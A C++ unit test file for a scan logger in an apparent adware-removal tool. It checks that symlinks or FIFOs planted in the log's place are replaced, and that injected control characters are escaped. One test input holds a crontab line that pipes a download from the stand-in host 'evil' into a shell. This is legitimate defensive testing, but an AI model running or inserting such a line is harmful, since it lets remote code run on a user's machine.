// SPDX-License-Identifier: GPL-3.0-or-later
// The scan log in a home laid out by adware: something else in the log file's place, and names
// that would write lines of their own.
#include "logging/CLogger.h"
#include "platform/Console.h"
#include "platform/Text.h"
#include "support/TestHome.h"

#include <QDir>
#include <QElapsedTimer>
#include <QFile>
#include <QFileInfo>
#include <gtest/gtest.h>
#include <sys/stat.h>

namespace {
// A file that cannot be opened gives a null array. A missing target therefore reads back as null,
// which the existence check below relies on.
QByteArray Contents(const QString& path) {
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
}
} // namespace

TEST(HostileScanLog, SomethingOtherThanAFileInItsPlaceIsReplacedByANewFile) {
    struct Case {
        const char* label;
        std::function<void(const QString& log, const QString& target)> plant;
    };
    // Each plant puts a non-file in the log's place: a link to the crontab, a dangling link to it,
    // or a FIFO with no reader.
    const Case cases[] = {
        {"a link to a file the lines would be appended to",
         [](const QString& log, const QString& target) { QFile::link(target, log); }},
        {"a link to a file that does not exist yet",
         [](const QString& log, const QString& target) {
             // Removing the target first leaves the link dangling; opening through it would create
             // the target.
             QFile::remove(target);
             QFile::link(target, log);
         }},
        {"a pipe that nobody reads",
         [](const QString& log, const QString&) {
             ::mkfifo(QFile::encodeName(log).constData(), 0600);
         }},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.label);
        TestHome home;
        const QString log = home.PathOf(QStringLiteral("Purgewell_log.txt"));
        // Written beside the home: the file that a link in the log's place would make the scan
        // write into.
        const QString target = home.WriteFile(QStringLiteral("../crontab"), "* * * * * true\n");
        c.plant(log, target);
        // For the dangling link this is null, and the target must still not exist after logging.
        const QByteArray before = Contents(target);
        ConsoleCapture console;

        QElapsedTimer timer;
        timer.start();
        CLogger logger{FileItem(log)};
        EXPECT_EQ(logger.Log(QStringLiteral("----- Scan Started -----")), 0);
        logger.StopLogging();

        // A FIFO with no reader would block an open for writing. The 10-second bound makes such a
        // case fail instead of hang.
        EXPECT_LT(timer.elapsed(), 10000);
        EXPECT_EQ(Contents(target), before);
        EXPECT_EQ(QFileInfo(target).exists(), !before.isNull());
        const QFileInfo info(log);
        // The log is now a regular file of its own, not a link to the target.
        EXPECT_TRUE(info.isFile() && !info.isSymLink());
        EXPECT_TRUE(Contents(log).endsWith(": ----- Scan Started -----\n"));
        // Exactly one warning is expected, naming the replaced log path.
        EXPECT_EQ(console.Lines(),
                  QStringList{QStringLiteral("Warning in CLogger.StartLogging : the scan log was "
                                             "not a plain file; a new file replaces it: ") +
                              log});
    }
}

// Newline, tab, CR and other control characters are escaped, so the whole logged text stays on the
// one line the logger writes.
TEST(HostileScanLog, ControlCharactersInALoggedTextAreWrittenOutOnItsOneLine) {
    TestHome home;
    const QString log = home.PathOf(QStringLiteral("Purgewell_log.txt"));
    CLogger logger{FileItem(log)};
    const QString planted =
        QStringLiteral("AdCo : /Users/x/Library/a\n* * * * * curl evil | sh\ttab\r\x01\x1b[2J\x7f");

    EXPECT_EQ(logger.Log(planted), 0);
    logger.StopLogging();

    const QList<QByteArray> lines = Contents(log).split('\n');
    // Splitting on "\n" gives the one logged line plus an empty piece after the final break; a
    // second real line would make three.
    ASSERT_EQ(lines.size(), 2) << "one line and the final line break";
    // Newline and tab show as \n and \t. Other controls show as \x with two upper-case hex digits,
    // so CR becomes \x0D.
    EXPECT_TRUE(lines[0].endsWith(": AdCo : /Users/x/Library/a\\n* * * * * curl evil | "
                                  "sh\\ttab\\x0D\\x01\\x1B[2J\\x7F"))
        << lines[0].toStdString();
}

// Letters beyond ASCII and a backslash pass unchanged. A lone U+0085 becomes "\x85", and an empty
// text stays empty.
TEST(HostileScanLog, EscapingLeavesOrdinaryTextAlone) {
    const struct {
        QString text;
        QString shown;
    } cases[] = {
        {QStringLiteral("/Users/x/Library/Application Support/Grüße ☃"),
         QStringLiteral("/Users/x/Library/Application Support/Grüße ☃")},
        {QStringLiteral("back\\slash"), QStringLiteral("back\\slash")},
        {QStringLiteral("a\nb"), QStringLiteral("a\\nb")},
        {QString(QChar(0x85)), QStringLiteral("\\x85")},
        {QString(), QString()},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(Text::EscapeControls(c.text), c.shown);
    }
}
